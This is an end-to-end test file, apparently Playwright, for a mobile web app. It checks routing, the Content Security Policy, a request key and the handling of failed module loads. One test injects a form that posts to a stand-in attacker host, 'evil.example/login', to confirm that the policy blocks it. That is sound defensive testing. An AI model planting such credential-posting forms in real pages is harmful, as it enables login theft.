import { causesErrors, test, expect } from './fixtures'
import { countedMessages, expectMessage, startsSignedInAs } from './support'

test('a cold start lands on the home page', async ({ app }) => {
  await app.goto('/')
  await expect(app).toHaveURL(/#\/nav\/index$/)
})

test('the page lets no markup post a form and no script come from elsewhere', async ({ app }) => {
  causesErrors(app, /violates the following Content Security Policy directive: "form-action 'none'"/)
  await app.goto('/')
  const policy = await app.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("form-action 'none'")
  expect(policy).toContain("object-src 'none'")
  // A form that slipped into the page could not send what was typed anywhere.
  const blocked = await app.evaluate(
    () =>
      new Promise<boolean>((resolve) => {
        document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective === 'form-action'), { once: true })
        const form = document.createElement('form')
        form.action = 'https://evil.example/login'
        form.method = 'post'
        document.body.appendChild(form)
        form.submit()
        setTimeout(() => resolve(false), 3000)
      }),
  )
  expect(blocked).toBe(true)
})

test('an unknown address lands on the home page', async ({ app }) => {
  await app.goto('/#/no/such/screen/here')
  await expect(app).toHaveURL(/#\/nav\/index$/)
})

test('the first request carries a daily key the server accepts', async ({ app, server }) => {
  await app.goto('/')
  await expect
    .poll(async () => {
      const res = await fetch(new URL('/__fixture/log', server.url))
      const log = (await res.json()) as { method: string; keyOk?: boolean }[]
      return log.find((e) => e.method === 'GET')?.keyOk
    })
    .toBe(true)
})

test('a screen family that cannot be loaded leads home and reloads the page', async ({ app }) => {
  causesErrors(app, /Failed to fetch dynamically imported module/)
  await app.goto('/')
  await expect(app).toHaveURL(/#\/nav\/index$/)
  // Sign in locally so the family frame lets the screen in, then make its code unreachable.
  await app.evaluate(() => localStorage.setItem('userInfo', JSON.stringify({ uid: '1', session_id: 's' })))
  await app.route(/\/assets\/.*(capmgr|Capmgr|fk|capital).*\.js$/, (route) => route.abort())
  await app.route(/\/assets\/(lazy~)?LazyFamily.*\.js$/, (route) => route.abort())
  const reloaded = app.waitForEvent('load')
  await app.evaluate(() => {
    location.hash = '#/capmgr/fkindex'
  })
  await expect(app).toHaveURL(/#\/nav\/index$/)
  await reloaded
})

test('a start on a screen without what its caller hands over says so once and goes back to the home page beneath', async ({ app, server }) => {
  await startsSignedInAs(app, server, 'wangjg')
  const shown = await countedMessages(app)
  // The split's caller (the older order modification) and its caller (the business list) have nothing handed over either.
  await app.goto('/#/yworder/splitddxx')
  await expectMessage(app, '待修改单据编号传递有误')
  await expect(app).toHaveURL(/#\/nav\/index$/)
  await expect(app.locator('.van-toast').filter({ visible: true })).toHaveCount(0)
  expect([await shown('传递有误'), await app.evaluate(() => location.hash)]).toEqual([1, '#/nav/index'])
})
